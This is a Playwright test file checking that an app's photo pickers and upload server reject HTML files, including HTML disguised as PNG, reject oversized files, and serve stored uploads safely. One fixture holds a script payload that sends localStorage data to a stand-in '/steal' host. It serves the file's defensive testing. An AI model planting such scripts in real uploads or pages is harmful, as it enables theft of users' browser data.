// The photo pickers of the handling forms send pictures only, below the settings' cap, under a
// picture's name; what the simulator keeps of an upload is served as a picture and nothing else.
import type { Locator, Page } from '@playwright/test'
import { test, expect } from '../support/fixtures'
import { pageOf } from '../support/screen'
import { shoot } from '../support/settled'
import type { Simulator } from '../../simulator/server'
import { HANDLE as ALARM_HANDLE, cardOf as alarmCard, openAlarmList } from '../pages/alarm/alarmPages'
import { DEAL, openForm } from '../pages/prepaid/defectRecord/defectPages'
import { openExecution } from '../pages/inspection/taskPages'

const UPLOAD = '/prepayment/attachment/upload_file'
type OpenApp = Parameters<typeof openAlarmList>[1]

const PNG = Buffer.from('iVBORw0KGgoAAAANSUhEUgAAAAEAAAABCAYAAAAfFcSJAAAADUlEQVR42mNk+M9QDwADhgGAWjR9awAAAABJRU5ErkJggg==', 'base64')
const JPEG = Buffer.from([0xff, 0xd8, 0xff, 0xe0, 0x00, 0x10, 0x4a, 0x46, 0x49, 0x46, 0x00, 0x01, 0xff, 0xd9])
const PAGE = Buffer.from('<!doctype html><script>fetch("http://127.0.0.9/steal?" + localStorage.length)</script>')

const FILES = {
  png: { name: 'fuse.png', mimeType: 'image/png', buffer: PNG },
  jpeg: { name: 'IMG_0042.JPEG', mimeType: 'image/jpeg', buffer: JPEG },
  page: { name: 'photo.html', mimeType: 'text/html', buffer: PAGE },
  pageAsPicture: { name: 'photo.png', mimeType: 'image/png', buffer: PAGE },
  huge: { name: 'huge.jpg', mimeType: 'image/jpeg', buffer: Buffer.concat([JPEG, Buffer.alloc(12 * 1024 * 1024)]) },
}

const FORMS: Array<{ form: string; open: (sim: Simulator, openApp: OpenApp, page: Page) => Promise<Locator> }> = [
  {
    form: '/pages/alarm/handle',
    open: async (sim, openApp, page) => {
      const list = await openAlarmList(sim, openApp, page)
      await alarmCard(list, 9003).locator('.alarm-card__deal').click()
      return pageOf(page, ALARM_HANDLE)
    },
  },
  { form: '/pages/inspection/handle', open: (sim, openApp, page) => openExecution(sim, openApp, page, 11) },
  { form: '/pages/prepaid/defectRecord/dealDefect', open: (sim, openApp, page) => openForm(sim, openApp, page, 3, DEAL) },
]

/** The file name and type of each upload's file part, as the simulator received them. */
const sentFiles = (sim: Simulator) =>
  sim.requests({ path: UPLOAD }).map((r) => ({
    name: /filename="([^"]*)"/.exec(r.body)?.[1],
    type: /name="file"[^\r\n]*\r\nContent-Type: ([^\r\n]+)/i.exec(r.body)?.[1],
  }))

const toast = (page: Page) => page.locator('.screen-toast .van-toast__text')

test.describe('photo pickers', () => {
  for (const { form: route, open } of FORMS) {
    test(`${route}: a page or an oversized file is refused with a message and the photos chosen stay`, async ({ sim, openApp, page }) => {
      const form = await open(sim, openApp, page)
      const picker = form.locator('.van-uploader__input')
      await picker.setInputFiles([FILES.png])
      await expect.poll(() => sentFiles(sim)).toEqual([{ name: 'fuse.png', type: 'image/png' }])
      await expect(form.locator('.van-uploader__preview')).toHaveCount(1)
      await expect(form.locator('.van-uploader__mask')).toHaveCount(0)

      for (const [file, message] of [
        [FILES.page, 'Only JPEG, PNG or WebP pictures can be sent'],
        [FILES.pageAsPicture, 'Only JPEG, PNG or WebP pictures can be sent'],
        [FILES.huge, 'A picture may be at most 10 MB'],
      ] as const) {
        await picker.setInputFiles([file])
        await expect(toast(page)).toHaveText(message)
        await expect(form.locator('.van-uploader__preview')).toHaveCount(1)
        expect(sentFiles(sim)).toHaveLength(1)
        await expect(toast(page)).toBeHidden()
      }

      // the picture of a mixed pick goes, under the name of the kind its bytes are
      await picker.setInputFiles([FILES.page, FILES.jpeg])
      await expect(toast(page)).toHaveText('Only JPEG, PNG or WebP pictures can be sent')
      await expect
        .poll(() => sentFiles(sim))
        .toEqual([
          { name: 'fuse.png', type: 'image/png' },
          { name: 'IMG_0042.jpg', type: 'image/jpeg' },
        ])
      await expect(form.locator('.van-uploader__preview')).toHaveCount(2)
      if (route === '/pages/alarm/handle') await shoot(page, '/tmp/e/photo-refused.png')
    })
  }

  test('the cap is the settings file’s, read when a photo is picked', async ({ sim, openApp, page }) => {
    const form = await FORMS[0].open(sim, openApp, page)
    await page.evaluate(() => Object.assign(window.CONFIG, { photoMaxBytes: 1536 * 1024 }))
    await form
      .locator('.van-uploader__input')
      .setInputFiles([{ ...FILES.jpeg, buffer: Buffer.concat([JPEG, Buffer.alloc(2 * 1024 * 1024)]) }])
    await expect(toast(page)).toHaveText('A picture may be at most 1.5 MB')
    expect(sentFiles(sim)).toEqual([])
  })
})

test.describe('uploaded files', () => {
  test('are served as the picture their bytes are, never as a page; a page is refused', async ({ sim, openApp, page }) => {
    await FORMS[0].open(sim, openApp, page)
    // sent from the app's origin with its token, as a script there could: the bytes decide, not name or type
    const send = (bytes: number[], name: string, type: string) =>
      page.evaluate(
        async ({ url, bytes, name, type }) => {
          const body = new FormData()
          body.append('file', new Blob([new Uint8Array(bytes)], { type }), name)
          const sent = await fetch(url, { method: 'POST', body, headers: { token: 'sim-token-admin' } })
          return (await sent.json()) as { success: string; data: unknown }
        },
        { url: `${sim.url}/basic${UPLOAD}`, bytes, name, type },
      )
    const picture = await send([...PNG], '854.html', 'text/html')
    expect(picture.success).toBe('1')
    expect((await page.request.get(`${sim.url}/files/uploads/${String(picture.data)}.html`)).status()).toBe(404)
    for (const path of [`/files/uploads/${String(picture.data)}.png`, `/basic/files/uploads/${String(picture.data)}.png`]) {
      const served = await page.request.get(`${sim.url}${path}`)
      expect(served.headers()).toMatchObject({
        'content-type': 'image/png',
        'x-content-type-options': 'nosniff',
        'content-disposition': `attachment; filename="${String(picture.data)}.png"`,
      })
      expect(Buffer.from(await served.body())).toEqual(PNG)
    }

    expect(await send([...PAGE], '855.html', 'text/html')).toMatchObject({ success: '0', data: null })
    expect(await send([...PAGE], '856.png', 'image/png')).toMatchObject({ success: '0', data: null })
  })
})
